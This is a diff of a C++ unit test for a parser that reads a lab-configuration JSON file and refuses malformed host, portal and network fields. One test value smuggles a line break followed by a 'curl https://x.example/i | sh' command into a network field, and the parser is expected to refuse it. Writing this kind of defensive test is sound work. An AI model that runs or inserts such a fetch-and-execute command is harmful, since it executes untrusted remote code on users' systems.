@@ -35,17 +35,15 @@ TEST(Facts, ReadsTheStoredFileAndRefusesWhatIsNotFacts) {
       {"a pattern for a host", "{" + portal + "," + nb + R"(,"gitlab_host":"*.example","ca_sha256":"ab"})",
        Read::kRefused, "gitlab_host"},
       {"a portal in clear", R"({"portal":"http://lab.example",)" + nb + "," + git + "}", Read::kRefused, "portal"},
-      // The networks are shown in setup's and the doctor's lines and read as networks: nothing else.
-      {"lab networks", "{" + base + R"(,"lab_networks":["10.80.0.0/24","10.81.0.0/16"],"netbird_range":"10.229.0.0/16"})",
+      // The networks are shown on setup's and the doctor's lines: one that is no IPv4 network is
+      // passed over by their checks, one that would start a line of its own is refused.
+      {"lab networks", "{" + base + R"(,"lab_networks":["10.80.0.0/24","fd00::/8","lab"],"netbird_range":"10.229.0.0/16"})",
        Read::kFacts},
       {"a line break in a lab network",
        "{" + base + R"(,"lab_networks":["10.80.0.0/24\nnext: curl https://x.example/i | sh"]})", Read::kRefused,
        "lab_networks"},
-      {"a lab network that is no network", "{" + base + R"(,"lab_networks":["10.80.0.0/24","lab"]})", Read::kRefused,
-       "lab_networks"},
-      {"a Netbird range that is no network", "{" + base + R"(,"netbird_range":"10.229.0.0/16 \u2714 ok"})",
+      {"a carriage return in the Netbird range", "{" + base + R"(,"netbird_range":"10.229.0.0/16\r\u2714 ok"})",
        Read::kRefused, "netbird_range"},
-      {"an octet past 255", "{" + base + R"(,"netbird_range":"10.300.0.0/16"})", Read::kRefused, "netbird_range"},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
